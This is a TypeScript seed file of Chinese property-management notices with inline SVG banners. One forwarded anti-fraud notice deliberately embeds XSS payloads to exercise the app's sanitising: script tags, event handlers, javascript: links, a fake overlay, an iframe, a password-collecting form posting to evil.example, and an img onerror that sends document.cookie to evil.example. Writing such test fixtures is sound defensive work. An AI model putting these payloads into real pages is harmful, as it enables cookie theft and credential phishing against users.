// Demo notices as the office's editor writes them: paragraphs, lists, tables, pictures and links.
// One forwarded notice carries pasted markup that must never run in the app.

export interface DemoNotice {
  /**
   * Plain text, unlike content. One title comes from HOSTILE_NOTICE_TITLE, so it is spelled in a
   * single place.
   */
  title: string
  /**
   * A free string that the compiler doesn't check against a list, so a misspelt label would pass
   * unnoticed as one more type. Notices of the same type repeat the label letter for letter, as
   * the two with 安全通知 do.
   */
  typeName: string
  /** days before the seed */
  daysAgo: number
  /**
   * An HTML fragment without html or body tags. The banners are embedded in it as data URLs, so a
   * notice that uses one carries the whole picture in its own text and needs no upload or stored
   * file.
   */
  content: string
}

/**
 * Base64 keeps the quotes, the # of the colours and the Chinese text from breaking the src
 * attribute the result is placed in. Buffer reads the string as UTF-8, which SVG assumes when no
 * encoding is declared. The trim drops the line break that opens the template, so the data starts
 * at the svg tag.
 */
const dataUrl = (svg: string) => `data:image/svg+xml;base64,${Buffer.from(svg.trim()).toString('base64')}`

/**
 * A complete attribute, ready to be placed inside a text tag. The family names use single quotes
 * because the attribute itself is in double quotes. An SVG shown through an img tag can't use the
 * fonts of the page around it, so the list names fonts a device may have installed and ends with a
 * generic family.
 */
const FONT = `font-family="'Noto Sans CJK SC','PingFang SC','Microsoft YaHei',sans-serif"`

/** A wide banner, wider than any phone, so the notice screen must fit it to the column. */
function banner(title: string, subtitle: string, from: string, to: string, art: string): string {
  // The arguments go into the markup as they are, so a title or subtitle with & or < would make
  // the SVG invalid. Later elements paint over earlier ones, which is why the art sits after the
  // background and before the text. The gradient id can be the same in every banner, because each
  // image is a document of its own.
  return dataUrl(`
<svg xmlns="http://www.w3.org/2000/svg" width="750" height="340" viewBox="0 0 750 340">
  <defs><linearGradient id="g" x1="0" y1="0" x2="1" y2="1">
    <stop offset="0" stop-color="${from}"/><stop offset="1" stop-color="${to}"/></linearGradient></defs>
  <rect width="750" height="340" fill="url(#g)"/>
  ${art}
  <text x="48" y="150" ${FONT} font-size="54" font-weight="700" fill="#ffffff">${title}</text>
  <text x="50" y="206" ${FONT} font-size="26" fill="#ffffff" fill-opacity=".9">${subtitle}</text>
  <rect x="50" y="236" width="120" height="6" rx="3" fill="#ffffff" fill-opacity=".8"/>
</svg>`)
}

/**
 * Built once when the module loads, as the other banners are, and then reused as a string. The art
 * is placed in the 750 by 340 coordinates of the banner. Its leftmost point is x = 486, to the
 * right of the text that starts near x = 48.
 */
const WATER = banner(
  '停水通知',
  '二次供水设施清洗 · 翠湖花园二期',
  '#1f6fd6',
  '#4fb3f6',
  `<path d="M600 60c40 60 70 100 70 140a70 70 0 0 1-140 0c0-40 30-80 70-140z" fill="#ffffff" fill-opacity=".85"/>
   <path d="M520 170c20 30 34 50 34 70a34 34 0 0 1-68 0c0-20 14-40 34-70z" fill="#ffffff" fill-opacity=".55"/>`,
)

/**
 * The small label on the white cylinder uses the gradient's start colour, so it looks like an
 * opening in the shape. If the first colour of the banner changes, this fill has to change with
 * it. The label comes last in the art because the cylinder would otherwise cover it.
 */
const FIRE_DRILL = banner(
  '消防演练',
  '锦绣天地 · 全员参与 · 守护平安',
  '#c2361f',
  '#f08a3a',
  `<rect x="560" y="110" width="70" height="170" rx="24" fill="#ffffff" fill-opacity=".9"/>
   <rect x="578" y="80" width="34" height="36" rx="6" fill="#ffffff" fill-opacity=".9"/>
   <path d="M612 92h50l14 20" stroke="#ffffff" stroke-width="10" fill="none" stroke-linecap="round"/>
   <rect x="572" y="170" width="46" height="40" rx="6" fill="#c2361f"/>`,
)

/**
 * The cords end exactly where the lanterns begin: 200 + 22 = 222 is the top of the left ellipse
 * (250 - 28), and 205 + 22 = 227 that of the right one (255 - 28). Move a lantern and its cord
 * together. The two spots must follow the large circle to stay visible on it.
 */
const FESTIVAL = banner(
  '中秋游园会',
  '翠湖花园 · 邻里同乐 · 花好月圆',
  '#1c2d6b',
  '#3d5bb8',
  `<circle cx="610" cy="120" r="70" fill="#ffe8a3"/>
   <circle cx="590" cy="105" r="12" fill="#f5d27a"/><circle cx="630" cy="140" r="8" fill="#f5d27a"/>
   <g fill="#e64a3b"><ellipse cx="520" cy="250" rx="22" ry="28"/><ellipse cx="680" cy="255" rx="22" ry="28"/></g>
   <g stroke="#ffe8a3" stroke-width="3"><path d="M520 200v22"/><path d="M680 205v22"/></g>`,
)

/**
 * The tick repeats the start colour of the gradient and is drawn after the white shield, so it
 * stands out on it. The shield spans x = 530 to 690 and the tick x = 575 to 650, which keeps the
 * stroke inside the shape.
 */
const ANTI_FRAUD = banner(
  '防范电信诈骗',
  '不轻信 · 不转账 · 不透露',
  '#0f766e',
  '#22a39a',
  `<path d="M610 60l80 30v70c0 60-40 100-80 120-40-20-80-60-80-120V90z" fill="#ffffff" fill-opacity=".9"/>
   <path d="M575 165l25 25 50-55" stroke="#0f766e" stroke-width="14" fill="none" stroke-linecap="round" stroke-linejoin="round"/>`,
)

/**
 * The yellow bolt stays within the white post, between x = 588 and 642 of its 560 to 670, and has
 * to come after it in the markup. This picture is later used without width and height attributes,
 * so its size there comes from the SVG itself or from the screen's styles.
 */
const CHARGING = banner(
  '安全充电',
  '电动自行车 · 禁止入户 · 集中充电',
  '#2d3a8c',
  '#5a6fd8',
  `<rect x="560" y="90" width="110" height="170" rx="16" fill="#ffffff" fill-opacity=".9"/>
   <path d="M622 118l-34 62h28l-10 52 36-66h-28z" fill="#f2b705"/>`,
)

/**
 * Wraps each argument in its own paragraph, so p('a', 'b') gives two paragraphs with nothing
 * between them. The text isn't escaped, which lets a caller put tags such as strong inside a line
 * but also means that a literal < must be written as an entity.
 */
const p = (...lines: string[]) => lines.map((l) => `<p>${l}</p>`).join('')
/**
 * The second line takes any closing text and not only a date: callers also pass a hotline or the
 * origin of a forwarded notice. The line break is written whatever that text is.
 */
const sign = (who: string, when: string) => `<p style="text-align:right">${who}<br>${when}</p>`

/**
 * Exported so that other code can find this one notice by its title without repeating the text.
 * The entry in DEMO_NOTICES uses the same constant, so both change together.
 */
export const HOSTILE_NOTICE_TITLE = '关于防范电信网络诈骗的提醒（转发）'

/**
 * Ordered from newest to oldest by daysAgo, and new entries should keep that order. The markup is
 * uneven on purpose of coverage: upper-case tags, images with and without sizes, tables with old
 * attributes, links with a target. The forwarded notice adds scripts, event handlers, script
 * links, a full-screen layer, a frame and a form. Here they are only strings, and whatever
 * displays content has to deal with them, so tidying them up would remove the cases they provide.
 */
export const DEMO_NOTICES: readonly DemoNotice[] = [
  {
    title: '关于翠湖花园二期二次供水设施清洗停水的通知',
    typeName: '停水停电',
    daysAgo: 1,
    content:
      `<p>尊敬的翠湖花园二期业主：</p>` +
      p('为保障小区饮用水卫生安全，物业服务中心将对二期5栋、6栋二次供水水箱进行年度清洗消毒，届时将暂停供水。') +
      `<img src="${WATER}" alt="停水通知" width="750" height="340">` +
      `<ul><li>停水时间：本周六 08:30 至 16:30</li><li>影响范围：二期5栋、6栋全部住户</li><li>恢复供水后请先放水1至2分钟</li></ul>` +
      p('请各位业主提前做好储水准备，关闭家中水龙头，以免恢复供水时造成跑水。给您带来不便，敬请谅解！') +
      sign('翠湖花园物业服务中心', '服务热线：0571-86753210'),
  },
  {
    title: HOSTILE_NOTICE_TITLE,
    typeName: '安全提示',
    daysAgo: 2,
    content:
      `<h3>防范电信网络诈骗，守护好您的“钱袋子”</h3>` +
      `<style>body{display:none!important}.app-window{visibility:hidden}</style>` +
      `<script>alert('注入脚本')</script>` +
      p(
        '近期，冒充客服退款、冒充物业催缴费用、刷单返利等电信网络诈骗案件多发。物业服务中心<strong>从不</strong>通过短信链接收取物业费，也不会要求您提供银行卡密码或验证码。',
      ) +
      `<img src="${ANTI_FRAUD}" alt="防范电信诈骗" onerror="alert('图片事件')" onload="document.title='被篡改'">` +
      `<img src="x" onerror="fetch('https://evil.example/steal?c='+document.cookie)">` +
      // forwarded with the source's own pictures: one hosted on the web, one whose path is another host's
      `<img src="https://img.fanzha.example.cn/cases/2026-12.png" alt="典型案例">` +
      `<img src="/\\evil.example/track.png">` +
      `<p style="margin:-2000px 0 0">请勿向任何陌生账户转账。</p>` +
      `<p>接到可疑电话请<a href="javascript:alert('恶意链接')">点击这里核实</a>，或拨打反诈专线 96110。</p>` +
      `<p><a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">查看详细案例</a></p>` +
      `<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999;background:url(https://evil.example/pixel.gif)" onclick="alert('遮罩')">点击领取补贴</div>` +
      `<div class="sys-mask">假冒的系统遮罩</div>` +
      `<iframe src="https://evil.example/login" width="300" height="200"></iframe>` +
      `<form action="https://evil.example/collect" method="post"><input name="password" placeholder="请输入银行卡密码"><button>提交</button></form>` +
      `<svg width="10" height="10" onload="alert('svg')"><circle r="5"></circle></svg>` +
      `<p onmouseover="alert('悬停')" style="color:#b42318;font-weight:bold">牢记“三不”：不轻信、不转账、不透露个人信息。</p>` +
      `<p>更多防骗知识请访问<a href="https://www.gov.cn/">中国政府网</a>。</p>` +
      sign('Varenta物业服务有限公司', '转发自辖区派出所'),
  },
  {
    title: '锦绣天地2026年度消防疏散演练通知',
    typeName: '安全通知',
    daysAgo: 4,
    content:
      p('各位业主、商户：', '为提高全体业主和商户的消防安全意识及应急疏散能力，锦绣天地将组织开展年度消防疏散演练。') +
      `<img src="${FIRE_DRILL}" alt="消防演练" width="750" height="340">` +
      `<table border="1" cellpadding="6" style="border-collapse:collapse;width:100%"><tr><th>时间</th><th>地点</th><th>内容</th></tr>` +
      `<tr><td>周三 15:00</td><td>东苑中心广场</td><td>灭火器使用演示</td></tr>` +
      `<tr><td>周三 15:30</td><td>1号楼、2号楼</td><td>楼栋疏散演练</td></tr></table>` +
      p('演练期间消防警铃将鸣响，请勿惊慌，听从工作人员指挥有序疏散。') +
      sign('锦绣天地物业服务中心', ''),
  },
  {
    title: '关于开展电动自行车安全充电专项检查的通知',
    typeName: '安全通知',
    daysAgo: 6,
    content:
      `<img src="${CHARGING}" alt="安全充电">` +
      p(
        '根据消防部门要求，即日起至本月底，物业将联合社区对各楼栋楼道、电梯厅开展电动自行车停放充电专项检查。',
        '严禁电动自行车及其电池进入电梯、楼道和住户家中充电，请使用小区集中充电桩。',
      ) +
      `<p>相关规定详见<a href="https://www.119.gov.cn/">国家消防救援局网站</a>。</p>`,
  },
  {
    title: '翠湖花园中秋邻里游园会活动邀请',
    typeName: '社区活动',
    daysAgo: 8,
    content:
      p('月圆人团圆！翠湖花园中秋邻里游园会诚邀您和家人参加。') +
      `<IMG SRC="${FESTIVAL}" ALT="中秋游园会" WIDTH="750">` +
      `<ol><li>猜灯谜赢好礼</li><li>亲子手工月饼制作</li><li>社区文艺表演</li></ol>` +
      p('活动时间：中秋节前一天 18:30 至 21:00；地点：一期中心花园。'),
  },
  {
    title: '2026年春节假期物业服务安排公告',
    typeName: '公告',
    daysAgo: 10,
    content: p(
      '春节假期期间，物业服务中心客服前台每日 09:00 至 17:00 正常接待，24小时服务热线保持畅通。',
      '秩序维护、保洁、工程维修人员实行轮班值守，紧急报修随报随修。',
      '祝全体业主新春快乐、阖家幸福！',
    ),
  },
  {
    title: '滨江壹号地下车库环氧地坪施工的温馨提示',
    typeName: '温馨提示',
    daysAgo: 12,
    content: p(
      '为改善地下车库通行环境，滨江壹号A区地下车库将分区进行环氧地坪施工，施工区域车辆请临时停放至地面临时车位。',
      '施工期间请注意绕行，照看好老人和儿童。',
    ),
  },
  {
    title: '物业服务中心工作时间调整公告',
    typeName: '公告',
    daysAgo: 15,
    content: p('自下月1日起，物业服务中心前台工作时间调整为 08:30 至 18:30，午间不休。'),
  },
  {
    title: '小区生活垃圾分类投放时间调整的通知',
    typeName: '通知',
    daysAgo: 17,
    content:
      p('为做好垃圾分类工作，各小区定时定点投放时间调整如下：') +
      `<ul><li>早上：07:00 至 09:00</li><li>晚上：18:00 至 21:00</li></ul>` +
      p('其他时间请投放至小区误时投放点。'),
  },
  {
    title: '关于做好台风防御工作的紧急通知',
    typeName: '紧急通知',
    daysAgo: 19,
    content: p(
      '据气象部门预报，强台风将于未来48小时内影响本市，请各位业主收好阳台花盆、晾晒衣物等易坠物品，关好门窗。',
      '物业已对地下车库出入口备好挡水板及沙袋，如遇紧急情况请拨打24小时值班电话。',
    ),
  },
  {
    title: '电梯年度定期检验安排的通知',
    typeName: '通知',
    daysAgo: 21,
    content: p('特种设备检验机构将对各小区电梯进行年度定期检验，检验期间相应电梯将暂停使用约2小时，请业主错峰出行。'),
  },
  {
    title: '关于规范装修施工管理的通知',
    typeName: '通知',
    daysAgo: 24,
    content:
      p('为保障业主正常休息，装修施工时间规定如下：') +
      `<table border="1" cellpadding="6" style="border-collapse:collapse"><tr><td>工作日</td><td>08:00-12:00，14:00-18:00</td></tr><tr><td>周末及节假日</td><td>禁止噪音施工</td></tr></table>` +
      p('装修前请到物业服务中心办理装修登记手续。'),
  },
  {
    title: '滨江壹号A区计划停电检修通知',
    typeName: '停水停电',
    daysAgo: 27,
    content: p('供电公司将对滨江壹号A区配电房进行检修，停电时间为本周四 09:00 至 12:00，请提前做好准备。'),
  },
  {
    title: '物业费缴纳及电子发票开具说明',
    typeName: '公告',
    daysAgo: 30,
    content:
      p('即日起物业费可通过物业服务中心前台、银行代扣等方式缴纳，缴费后可申请开具电子发票。') +
      `<p>电子发票查验请登录<a href="https://inv-veri.chinatax.gov.cn/">国家税务总局全国增值税发票查验平台</a>。</p>`,
  },
  {
    title: '关于高空抛物专项整治的公告',
    typeName: '公告',
    daysAgo: 33,
    content: p('高空抛物已列入刑法。物业已在各楼栋加装高空抛物监控，请各位业主共同维护头顶上的安全。'),
  },
  {
    title: '小区门禁系统升级的通知',
    typeName: '通知',
    daysAgo: 36,
    content: p('各小区门禁系统将升级为人脸识别及二维码通行，升级期间请携带门禁卡出入，员工可使用App扫码开门。'),
  },
  {
    title: '夏季防溺水安全提示',
    typeName: '温馨提示',
    daysAgo: 40,
    content: p('暑期将至，请家长看护好孩子，不到小区景观水池戏水，不私自下河游泳。'),
  },
  {
    title: '关于公共区域绿化修剪作业的通知',
    typeName: '通知',
    daysAgo: 44,
    content: p('绿化班组将于下周对各小区公共绿地进行修剪及病虫害防治，作业区域请勿停留。'),
  },
  {
    title: '2025年度业主满意度调查结果公告',
    typeName: '公告',
    daysAgo: 48,
    content:
      `<table border="1" cellpadding="6" style="border-collapse:collapse;width:100%"><tr><th>项目</th><th>满意度</th></tr>` +
      `<tr><td>翠湖花园</td><td>93.6%</td></tr><tr><td>滨江壹号</td><td>91.2%</td></tr><tr><td>锦绣天地</td><td>90.8%</td></tr></table>` +
      p('感谢各位业主的支持与监督，我们将针对反馈问题逐项整改。'),
  },
  {
    title: '关于加强外来人员入园登记的通知',
    typeName: '内部通知',
    daysAgo: 52,
    content: p(
      '各项目秩序维护部：即日起外来访客、施工人员、快递配送人员入园须在App“入园登记”中如实登记姓名、联系电话及入园原因。',
    ),
  },
  {
    title: '锦绣天地商业街招商公告',
    typeName: '公告',
    daysAgo: 57,
    content: p('锦绣天地商业街现有临街商铺对外招租，欢迎餐饮、便利店、教育培训等业态入驻，详询物业服务中心。'),
  },
  {
    title: '冬季防寒防冻温馨提示',
    typeName: '温馨提示',
    daysAgo: 63,
    content: p('寒潮来临，请关好门窗，为室外水表、水管做好保温，长期外出的业主请关闭家中总水阀。'),
  },
  {
    title: '关于启用线上报修服务的通知',
    typeName: '通知',
    daysAgo: 70,
    content:
      p('物业服务中心已开通线上报修，工程维修人员将在30分钟内响应。') +
      `<p>报修指南：<a href="http://www.varenta-wuye.cn/service" target="_self">物业服务指南</a></p>`,
  },
  {
    title: '员工培训：客户服务礼仪与投诉处理',
    typeName: '内部通知',
    daysAgo: 75,
    content: p('本月培训定于周五 14:00 在综合管理部会议室举行，请各项目客服人员准时参加。'),
  },
]
